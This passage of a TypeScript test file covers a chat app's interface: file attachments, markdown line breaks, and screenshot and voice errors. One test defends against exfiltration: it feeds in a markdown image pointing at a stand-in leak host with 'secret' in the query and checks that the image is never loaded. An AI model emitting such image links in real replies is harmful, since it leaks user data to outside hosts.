])("a first message with a file titles its session from %s", async (_, typed, title, renamed) => {
  store.set({ sessions: [session("s1", title, 0)] });
  backend.answers.get_chat_messages = [];
  backend.answers.read_file_text = () => "文件里的很多内容";
  await open();
  backend.emit("orvane://drag-drop", { type: "drop", paths: ["/home/u/说明 notes.txt"] });
  await act(async () => vi.advanceTimersByTimeAsync(10));
  await sendText(typed);
  const names = backend.calls.map((call) => call.name).filter((name) => name === "rename_chat_session" || name === "stream_chat");
  expect(names).toEqual(renamed ? ["rename_chat_session", "stream_chat"] : ["stream_chat"]);
  if (renamed) expect(backend.argsOf("rename_chat_session")).toEqual([{ sessionId: "s1", title: renamed }]);
});

test("a stored question with a file shows the file's card, not its text", async () => {
  backend.answers.get_chat_messages = [
    { id: 5, session_id: "s1", role: "user", content: "总结\n\n\n\n--- 文件 纪要.docx ---\n第一段\n\n第二段", timestamp: 1 },
  ];
  await open();
  expect(byTestId("attachment-card")?.textContent).toBe("📄纪要.docx8 字");
  expect(contents()[0]).toBe("📄纪要.docx8 字总结");
});

test("a stored question with two files of one name shows a card for each and neither file's text", async () => {
  backend.answers.get_chat_messages = [
    { id: 6, session_id: "s1", role: "user", content: "比较\n\n\n\n--- 文件 a.txt ---\n旧版本\n\n\n--- 文件 a.txt ---\n新版本", timestamp: 1 },
  ];
  await open();
  expect(allByTestId("attachment-card").map((card) => card.textContent)).toEqual(["📄a.txt3 字", "📄a.txt3 字"]);
  expect(contents()[0]).toBe("📄a.txt3 字📄a.txt3 字比较");
});

test("single line breaks stay line breaks, in paragraphs but not in code", async () => {
  backend.answers.get_chat_messages = [
    { id: 4, session_id: "s1", role: "assistant", content: "请检查:\n• API Key 是否有效\n• 模型名是否正确\n\n```sh\na\nb\n```", timestamp: 1 },
  ];
  await open();
  const paragraph = document.querySelector(".markdown p")!;
  expect(paragraph.querySelectorAll("br")).toHaveLength(2);
  expect(paragraph.textContent).toBe("请检查:\n• API Key 是否有效\n• 模型名是否正确");
  expect(document.querySelector(".code-block code")?.textContent).toBe("a\nb");
  expect(document.querySelector(".code-block br")).toBeNull();
});

test("an image from an address is never loaded: it shows as a link that opens through the shell", async () => {
  backend.answers.get_chat_messages = [
    {
      id: 3,
      session_id: "s1",
      role: "assistant",
      content: "![状态](https://leak.test/?d=secret)\n\n![](data:image/png;base64,iVBORw0KGgo=)",
      timestamp: 1,
    },
  ];
  backend.answers["plugin:shell|open"] = null;
  await open();
  const images = [...document.querySelectorAll(".markdown img")].map((image) => image.getAttribute("src"));
  expect(images).toEqual(["data:image/png;base64,iVBORw0KGgo="]);
  const link = byTestId("message-image-link");
  expect(link?.textContent).toBe("🖼 状态");
  await click(link);
  expect(backend.argsOf("plugin:shell|open")).toEqual([{ path: "https://leak.test/?d=secret" }]);
});

describe("screenshot and voice say why they cannot work", () => {
  test("a capture the backend refuses shows its reason and, in a browser tab, turns the button off with it", async () => {
    backend.answers.capture_immediate = new Error("未检测到可用屏幕");
    await open();
    await click(byTestId("take-screenshot"));
    expect(byTestId("toast")?.textContent).toBe("截图失败: 未检测到可用屏幕");
    const button = byTestId("take-screenshot") as HTMLButtonElement;
    expect(button.disabled).toBe(true);
    expect(button.title).toBe("截图不可用: 未检测到可用屏幕");
  });

  test("without speech recognition the voice button is off and says why", async () => {
    await open();
    const button = byTestId("voice-input") as HTMLButtonElement;
    expect(button.disabled).toBe(true);
    expect(button.title).toBe("当前浏览器不支持语音输入");
  });

  test("a recognition that fails says why and stops listening", async () => {
    let started: { onerror: ((event: { error?: string }) => void) | null } | null = null;
    class Recognition {
      continuous = false;
      interimResults = false;
      lang = "";
      onresult = null;
      onend = null;
      onerror: ((event: { error?: string }) => void) | null = null;
      start() {
        started = this;
      }
      stop() {}
    }
    (window as { webkitSpeechRecognition?: unknown }).webkitSpeechRecognition = Recognition;
    try {
      await open();
      await click(byTestId("voice-input"));
      expect(byTestId("voice-input")?.textContent).toContain("停止聆听");
      await act(async () => started!.onerror!({ error: "not-allowed" }));
      expect(byTestId("toast")?.textContent).toBe("语音识别失败: 未获准使用麦克风，请在浏览器中允许本页使用麦克风");
      expect(byTestId("voice-input")?.textContent).toContain("🎤 语音");
    } finally {
      delete (window as { webkitSpeechRecognition?: unknown }).webkitSpeechRecognition;
    }
  });
});
